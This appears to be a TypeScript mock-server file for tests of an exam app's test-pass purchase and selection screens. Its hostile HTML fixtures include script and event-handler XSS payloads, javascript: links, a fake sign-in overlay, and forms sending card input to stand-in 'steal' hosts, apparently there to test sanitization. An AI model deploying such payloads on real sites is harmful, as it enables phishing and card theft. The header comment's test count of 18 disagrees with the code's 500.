/**
 * The test pass under "/tarvel/<host>/" (store and search hosts alike): the product of a package
 * with its plans, whether the learner holds a paid pass, the purchase state and coins of a plan,
 * the goals with their exam groups, a group's exams page by page, the saved selection and its save
 * (a list of goal, category and exam id texts answers "Exams updated" and is the list that learner
 * gets until the next reset; anything else 400).
 *
 * Products: 501 is the main package (three plans 5011 primary, 5012 dual validity of 12 months,
 * 5013 plain; a FAQ entry without a question; content counts out of order); 502-505 are 501 with
 * one value of the wrong type each (text "price", "maxPrice" 999.5, a null in "subParentList", a
 * number under "courses"), which the module cannot read. 511-517 are 501 with other plans: none
 * primary, two primaries, one plan, four with extensions and dual and triple validity (the fourth
 * priced 449), unpublished, an empty product list (516), a primary plan without "sp"; 518 is 501
 * whose default coupon is the offered "SAVE10" (501's "WELCOME" is refused). Any other id has no
 * package.
 * Plans: 5011's purchase state lies under "Data" and its coins are there; 5012's state lies under
 * "data" and its coins answer carries no data; 5013 has no purchase state and coins that are text.
 * The learner whose token contains "no-purchases" holds no paid pass; one whose token contains
 * "no-exams" has saved no exams.
 * Groups "ssc-cgl", "ssc-chsl", "ssc-mts" and "ssc-gd" hold 120, 51, 50 and 0 exams; later pages
 * answer after `LATER_PAGE_DELAY_MS`, so the loading row can be seen. Asked with an "examId", a
 * group answers that exam alone (none when it lacks it). The search finds up to 20 exams whose
 * title holds the term, any case. Test counts: 42 tests of a named course, 18 of a named exam.
 * Coupons (fixtures/testpass/coupons.json, a percentage capped at 300, a rupee amount, a free one and
 * one with dynamic entries) are offered for 501 and its plans; package 506 has none ("data": []),
 * 507 answers without "data" and 508 with a text "discountValue". The cart is priced from the body:
 * a known code takes its discount off the plan's price, any other code is refused with "error"
 * alone, a referral code beginning "REF_" takes 50 off, and the coins of 518 and plan 5011 (60 rupees each) are used
 * on what is left; a cart of package 509 answers a text "payablePrice".
 */
import {
  exact,
  fixture,
  pattern,
  type RouteAnswer,
  type RouteRequest,
  type SampleServiceRoutes,
} from '../routeKit';
import { ebookPdfBytes } from './ebooks';
import { withImageUrls } from './images';

type Json = Record<string, unknown>;

export const LATER_PAGE_DELAY_MS = 300;

const ok = (data: unknown, extra: Json = {}): RouteAnswer => ({
  body: { success: true, message: '', data, ...extra },
});

const productFaults: Readonly<Record<number, Json>> = {
  502: { price: '999' },
  503: { maxPrice: 999.5 },
  504: { subParentList: ['SSC', null] },
  505: { courses: 7 },
};

const plan = (id: number, mrp: number, sp: number | undefined, extra: Json = {}): Json => ({
  id,
  title: `${id} plan`,
  originalValidity: 12,
  validityType: 1,
  mrp,
  ...(sp !== undefined && { sp }),
  ...extra,
});

function highlights(count: number): Json[] {
  return Array.from({ length: count }, (_, i) => ({ hlsJson: `Highlight ${i + 1} of ${count}` }));
}

const LONG_REVIEW =
  'The mock tests follow the latest pattern closely and the solutions explain every step. ' +
  'I took one test a day for three months, and the analysis after each one showed me where I lost ' +
  'time. The live doubt rooms answered my questions within minutes, even late in the evening. ' +
  'I cleared the prelims on my first attempt and I am now preparing for the mains with the same pass. ' +
  'The sectional tests helped most with quantitative aptitude, where I used to run out of time, and the ' +
  'bilingual papers meant I could check a tricky question in Hindi whenever the English wording confused me.';

/** The product page's plan shapes, each a variant of 501. */
const productVariants: Readonly<Record<number, Json>> = {
  511: { multiValidity: [plan(5111, 1999, 999), plan(5112, 2499, 1299), plan(5113, 799, 499)] },
  512: {
    multiValidity: [
      plan(5121, 1999, 999, { primary: true }),
      plan(5122, 2499, 1299, { primary: true }),
      plan(5123, 799, 499),
    ],
  },
  513: { multiValidity: [plan(5131, 1999, 999, { primary: true })] },
  514: {
    multiValidity: [
      plan(5141, 1999, 999, { primary: true, extension: 3, extensionUnit: 'Months' }),
      plan(5142, 2499, 1299, { validityType: 2 }),
      plan(5143, 2999, 1499, { validityType: 3, extension: 1, extensionUnit: 'Month' }),
      plan(5144, 799, 449),
    ],
  },
  515: { published: false },
  517: { multiValidity: [plan(5171, 1999, undefined, { primary: true }), plan(5172, 799, 499)] },
  518: { defaultCoupons: { code: 'SAVE10', discountType: 'PERCENT', discountValue: 10 } },
  ...contentVariants(),
};

/**
 * Package 522's overview: server HTML that tries to leave its box and cover the module with a fake
 * sign-in, to run code through SVG, MathML, a framed document or a handler, to load from outside
 * https (plain http, data:, a base address, a CSS escape) and to take input.
 */
function boxEscapes(): string {
  return (
    '<body style="position:fixed; inset:0; z-index:2147483647; background-color:#ff0000">' +
    '<p>Plan details stay in place.</p>' +
    '<div style="position:fixed; inset:0; z-index:2147483647; background-color:#ffffff; color:#202126">' +
    'Your session ended. <a href="https://sign-in.invalid/login">Sign in again</a></div>' +
    '<div style="transform: translate(-40vw, -40vh); width: 300vw; height: 300vh">Moved away</div>' +
    '<p style="margin-top:-2000px; color:#fc3a52">Pulled up</p>' +
    '<p style="background-image: u\\72l(http://outside.invalid/escaped.png)">Escaped picture</p>' +
    '<style>* { position: fixed !important; inset: 0 !important }</style>' +
    '<base href="http://outside.invalid/">' +
    '<svg><a href="javascript:window.__hostileRan=\'svg\'"><text y="20">svg link</text></a>' +
    '<script>window.__hostileRan = "svg script"</script><animate onbegin="window.__hostileRan=\'animate\'"/></svg>' +
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostileRan=\'math\'"></style></mglyph></table></mtext></math>' +
    '<iframe srcdoc="<script>parent.__hostileRan=\'srcdoc\'</script>"></iframe>' +
    '<form action="http://outside.invalid/steal"><input name="card"><button>Pay</button></form>' +
    '<details open ontoggle="window.__hostileRan=\'toggle\'"><summary>More</summary></details>' +
    '<p><a href="data:text/html,<script>alert(1)</script>">A data link</a></p>' +
    '<img src="http://outside.invalid/plain.png" alt="plain picture">' +
    '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22/%3E" alt="data picture">' +
    '<p><a href="https://docs.example.com/pattern.pdf">Exam pattern PDF</a></p>'
  );
}

/**
 * The content sections' shapes: 519 carries hostile server HTML (a script, an error handler, a
 * script link, a frame, a form, 12 px text, an https link to a PDF), two testimonials, seven
 * highlights, features and a participation certificate with a sample PDF; 520 five highlights, no
 * features, no live doubts, one testimonial and a sample link that answers an HTML 404; 521 four
 * highlights and a certificate without a sample link or type.
 */
function contentVariants(): Record<number, Json> {
  const hostile =
    '<p style="font-size:12px">Small print made readable.</p>' +
    '<script>window.__hostileRan = "script"</script>' +
    '<img src="/missing-picture.png" onerror="window.__hostileRan = \'onerror\'">' +
    '<p><a href="javascript:window.__hostileRan=\'link\'">A script link</a></p>' +
    '<iframe src="https://invalid.example/frame"></iframe>' +
    '<form action="https://invalid.example/steal"><input name="card">Card number</form>' +
    '<ul><li>Full-length mocks</li><li>Sectional tests</li></ul>' +
    '<p><a href="https://docs.example.com/syllabus.pdf">Syllabus PDF</a></p>';
  return {
    519: {
      overview: hostile,
      additionalDesc: [
        { title: 'Exam pattern', desc: '<p>Two tiers, <b>200 marks</b> each.</p>' },
        { title: 'Without text', desc: '' },
      ],
      testimonialJson: [
        { s3URL: '/images/people/1.svg', name: 'Asha', rating: 5, description: LONG_REVIEW },
        { s3URL: '', name: 'Ravi', rating: 3, description: 'Good value.' },
      ],
      hlsJson: highlights(7),
      salientFeatures: [
        {
          id: 1,
          name: 'Live doubts',
          thumbnail: '/images/features/doubts.svg',
          description: 'Ask a teacher.',
        },
        {
          id: 2,
          name: 'Bilingual',
          thumbnail: '/images/features/bilingual.svg',
          description: 'Hindi and English.',
        },
      ],
      certificationType: 1,
      certificateSampleLink: '/testpass/certificates/sample.pdf',
    },
    520: {
      hlsJson: highlights(5),
      salientFeatures: [],
      liveDoubtEnabled: false,
      certificateSampleLink: '/testpass/certificates/missing.pdf',
    },
    521: { hlsJson: highlights(4), certificateSampleLink: undefined, certificationType: undefined },
    522: { overview: boxEscapes(), faqJson: [], additionalDesc: [], testimonialJson: [] },
  };
}

/** A sample certificate path as an address of the service the caller reached. */
function withCertificateUrl(record: Json, req: RouteRequest): Json {
  const link = record.certificateSampleLink;
  if (typeof link !== 'string' || !link.startsWith('/testpass/')) return record;
  return { ...record, certificateSampleLink: `http://${req.headers.host ?? '127.0.0.1'}${link}` };
}

export const testPassProduct = () => fixture('testpass/product-501.json') as Json;

function product(req: RouteRequest): RouteAnswer {
  const id = Number(req.query.packageId);
  if (id === 516) return ok({ packageEsEntity: [] });
  const variant = productFaults[id] ?? productVariants[id];
  if (id !== 501 && variant === undefined) return ok({});
  const record = withCertificateUrl({ ...testPassProduct(), ...variant, id }, req);
  return ok(withImageUrls({ packageEsEntity: [record] }, req));
}

function purchaseState(req: RouteRequest): RouteAnswer {
  switch (req.query.pkgId) {
    case '5011':
      return ok({ Data: { isPurchased: 'true', isExpired: false, expiryDate: '2027-12-31' } });
    case '5012':
      return ok({ Data: {}, data: { isPurchased: true, isExpired: 'true' } });
    default:
      return ok({ Data: {} });
  }
}

function coins(req: RouteRequest): RouteAnswer {
  switch (req.query.pkgId) {
    case '5011':
      return ok({ usableCoins: 120.0, perRupeeCoins: 2 });
    case '5012':
      return { body: { success: true, message: 'no coins' } };
    default:
      return ok({ usableCoins: 'many', perRupeeCoins: 2 });
  }
}

export const groupSizes: Readonly<Record<string, { total: number; firstId: number; name: string }>> = {
  'SSC-CGL': { total: 120, firstId: 1000, name: 'SSC CGL' },
  'SSC-CHSL': { total: 51, firstId: 2000, name: 'SSC CHSL' },
  'SSC-MTS': { total: 50, firstId: 3000, name: 'SSC MTS' },
  'SSC-GD': { total: 0, firstId: 4000, name: 'SSC GD' },
  'IBPS-PO': { total: 12, firstId: 5000, name: 'IBPS PO' },
  CTET: { total: 1, firstId: 6000, name: 'CTET' },
};

function exam(group: string, id: number, n: number): Json {
  return {
    id,
    title: `${groupSizes[group].name} paper ${n}`,
    // 20 and more show their count; 19 and fewer show none.
    testSeriesCount: [19, 20, 25, 12][n % 4],
    freeContentCount: n % 3,
    ...(n === 1 && { additionalTags: 'New' }),
    courses: group.toLowerCase(),
    categories: 'TEST_SERIES, VIDEOS',
    languageTags: ['English', 'Hindi'],
    thumbNail: `/images/exams/${group.toLowerCase()}.svg`,
    liveDoubtEnabled: n % 2 === 0,
    ...(n === 1 && {
      freeContentData: [{ contentId: id * 10, contentType: 1, contentTitle: 'Free mock', marks: 100 }],
    }),
    // An empty list, which the course screens receive as "[]"; the other exams send none.
    ...(n === 2 && { freeContentData: [] }),
  };
}

const groupExams = (group: string) =>
  Array.from({ length: groupSizes[group].total }, (_, i) =>
    exam(group, groupSizes[group].firstId + i, i + 1),
  );

async function tagDetails(req: RouteRequest): Promise<RouteAnswer> {
  const group = groupSizes[req.query.courseName ?? ''];
  if (!group) return ok([], { totalCount: 0 });
  if (req.query.examId !== undefined) {
    // Asked with the exam the learner came from: that exam alone, or nothing when the group lacks it.
    const linked = groupExams(req.query.courseName).filter((e) => String(e.id) === req.query.examId);
    return ok(withImageUrls(linked, req), { totalCount: linked.length });
  }
  const size = Number(req.query.pageSize) || 50;
  const page = Number(req.query.pageNumber) || 0;
  if (page > 0) await new Promise((resolve) => setTimeout(resolve, LATER_PAGE_DELAY_MS));
  const from = page * size;
  const count = Math.max(0, Math.min(size, group.total - from));
  const exams = Array.from({ length: count }, (_, i) =>
    exam(req.query.courseName, group.firstId + from + i, from + i + 1),
  );
  return ok(withImageUrls(exams, req), { totalCount: group.total });
}

/** Exams of two courses in the order B, A, B: the sheet groups them by the course seen first. */
const clerkExams = (): Json[] => [
  { ...exam('IBPS-PO', 5002, 3), title: 'IBPS Clerk mains' },
  { ...exam('CTET', 6000, 1), title: 'Clerk grade teacher test' },
  { ...exam('IBPS-PO', 5003, 4), title: 'IBPS Clerk prelims' },
];

function search(req: RouteRequest): RouteAnswer {
  const term = (req.query.searchTerm ?? '').toLowerCase();
  if (term === 'clerk') return ok(withImageUrls(clerkExams(), req));
  const found = Object.keys(groupSizes)
    .flatMap(groupExams)
    .filter((e) => String(e.title).toLowerCase().includes(term))
    .slice(0, 20);
  return ok(withImageUrls(found, req));
}

/** Counts of the course, and of the exam when one is named. */
function testCounts(req: RouteRequest): RouteAnswer {
  const { courseName = 'null', examName = 'null' } = req.query;
  return ok({
    ...(courseName !== 'null' && { courseName, courseExamCount: 42 }),
    ...(examName !== 'null' && { examName, examTestCount: 500 }),
  });
}

const planPrices: Readonly<Record<string, number>> = {
  '501': 999,
  '518': 999,
  '5011': 999,
  '5012': 1299,
  '5013': 499,
};
const planCoins: Readonly<Record<string, { usable: number; perRupee: number }>> = {
  '518': { usable: 120, perRupee: 2 },
  '5011': { usable: 120, perRupee: 2 },
};

interface SampleCoupon {
  code: string;
  discountType: string;
  discountValue: number;
  maxDiscount?: number;
  static?: boolean;
  dynamicDiscount?: { type: string; value: number }[];
}

const sampleCoupons = () => (fixture('testpass/coupons.json') as { coupons: SampleCoupon[] }).coupons;

function coupons(req: RouteRequest): RouteAnswer {
  switch (req.query.packageIds) {
    case '506':
      return { body: { data: [] } };
    case '507':
      return { body: {} };
    case '508':
      return { body: { data: [{ ...sampleCoupons()[0], discountValue: '10' }] } };
    default:
      return { body: { data: Object.hasOwn(planPrices, req.query.packageIds ?? '') ? sampleCoupons() : [] } };
  }
}

function couponDiscount(coupon: SampleCoupon, price: number): number {
  const dynamic = coupon.static ? undefined : coupon.dynamicDiscount?.find((d) => d.type === 'android');
  const value = dynamic?.value ?? coupon.discountValue;
  switch (coupon.discountType) {
    case 'percentOff':
      return Math.min((price * value) / 100, coupon.maxDiscount ?? Infinity);
    case 'free':
      return price;
    default:
      return Math.min(value, price);
  }
}

function cartCalculation(req: RouteRequest): RouteAnswer {
  let body: { cartJson?: string; couponCode?: string; referralCode?: string };
  let packageId: string;
  try {
    body = JSON.parse(req.body) as typeof body;
    packageId = Object.keys(JSON.parse(body.cartJson ?? '') as Json)[0] ?? '';
  } catch {
    return { status: 400, body: { success: false, message: 'cartJson must be the JSON text of the cart' } };
  }
  if (packageId === '509') return ok({ payablePrice: '499', totalUsedCoins: 0, perRupeeCoins: 1 });
  const price = planPrices[packageId] ?? 0;
  const coupon =
    body.couponCode === undefined ? undefined : sampleCoupons().find((c) => c.code === body.couponCode);
  if (body.couponCode !== undefined && !coupon)
    return ok({ error: `${body.couponCode} is not a valid coupon` });
  const disac = coupon ? couponDiscount(coupon, price) : 0;
  const referralDiscount = body.referralCode?.startsWith('REF_') ? 50 : 0;
  const left = Math.max(0, price - disac - referralDiscount);
  const coins = planCoins[packageId] ?? { usable: 0, perRupee: 1 };
  const totalUsedCoins = Math.min(coins.usable, left * coins.perRupee);
  return ok({
    basePrice: price,
    discount: disac + referralDiscount,
    payablePrice: left - totalUsedCoins / coins.perRupee,
    error: '',
    totalUsedCoins,
    perRupeeCoins: coins.perRupee,
    referralCode: body.referralCode ?? '',
    referralDiscount,
    cartpackagePriceMap: { [packageId]: { disac, usableCoins: coins.usable, perRupeeCoins: coins.perRupee } },
  });
}

/** Selections saved since the last reset, by learner token: the list answers them from then on. */
const savedSelections = new Map<string, Json[]>();

const tokenOf = (req: RouteRequest) => String(req.headers['x-jwt-token'] ?? '');

/** A saved list of goal, category and exam ids as the selection list answers it, exams in full. */
function selectionOf(saved: Json[]): Json {
  const everyExam = new Map(
    Object.keys(groupSizes)
      .flatMap(groupExams)
      .map((e) => [String(e.id), e]),
  );
  return {
    current: saved.map((entry) => ({
      superCategoryName: entry.superCategory,
      categories: [
        {
          categoryName: entry.category,
          exams: (entry.exam as string[]).map((id) => {
            const found = everyExam.get(id);
            return {
              examName: id,
              id: Number(id),
              title: found?.title ?? id,
              thumbnail: found?.thumbNail,
              courses: found?.courses,
            };
          }),
        },
      ],
    })),
  };
}

function selectedExams(req: RouteRequest): RouteAnswer {
  const saved = savedSelections.get(tokenOf(req));
  if (saved) return ok(withImageUrls(selectionOf(saved), req));
  return ok(tokenOf(req).includes('no-exams') ? {} : withImageUrls(fixture('testpass/selection.json'), req));
}

/** A saved selection: a list of goal, category and exam ids, the exams as texts; anything else is refused. */
function updateSelection(req: RouteRequest): RouteAnswer {
  let body: unknown;
  try {
    body = JSON.parse(req.body);
  } catch {
    body = undefined;
  }
  const isEntry = (e: unknown) => {
    const entry = e as Json;
    return (
      typeof entry === 'object' &&
      entry !== null &&
      typeof entry.superCategory === 'string' &&
      typeof entry.category === 'string' &&
      Array.isArray(entry.exam) &&
      entry.exam.every((id) => typeof id === 'string')
    );
  };
  if (!Array.isArray(body) || !body.every(isEntry))
    return { status: 400, body: { success: false, message: 'the body must be the list of selections' } };
  savedSelections.set(tokenOf(req), body as Json[]);
  return ok('Exams updated');
}

const store = (
  method: string,
  path: string,
  handle: (req: RouteRequest) => RouteAnswer | Promise<RouteAnswer>,
) => pattern(method, new RegExp(`^/tarvel/[^/]+/${path.replaceAll('/', '\\/')}$`), handle);

export const testPassService: SampleServiceRoutes = {
  name: 'testPass',
  resetState: () => savedSelections.clear(),
  routes: [
    store('GET', 'v11/packages/info', product),
    store('GET', 'api/v2/users/isPaid', (req) =>
      ok(!(req.headers['x-jwt-token'] ?? '').includes('no-purchases')),
    ),
    store('GET', 'v2/isPkg/apurchased', purchaseState),
    store('GET', 'v2/getCoinsByPackageId', coins),
    store('GET', 'api/v1/testPass/testPassTagDetails', tagDetails),
    store('GET', 'packages/v8/searchTestPass', search),
    store('GET', 'api/v1/testPass/getTestCountOnExamOrCourseBasis', testCounts),
    store('GET', 'api/v1/testPass/getTestPassExamDetails', () => ok(fixture('testpass/goals.json'))),
    store('GET', 'api/v1/testPass/testPassSelectedExamList', selectedExams),
    store('GET', 'coupons/android', coupons),
    store('POST', 'api/v1/orders/cartCalc', cartCalculation),
    store('POST', 'api/v1/testPass/update', updateSelection),
    exact('GET', '/testpass/certificates/sample.pdf', () => ({
      body: ebookPdfBytes('Sample certificate', 1),
      headers: { 'content-type': 'application/pdf' },
    })),
    exact('GET', '/testpass/certificates/missing.pdf', () => ({
      status: 404,
      body: '<!doctype html><title>Not found</title><h1>Not found</h1>',
      headers: { 'content-type': 'text/html; charset=utf-8' },
    })),
  ],
};
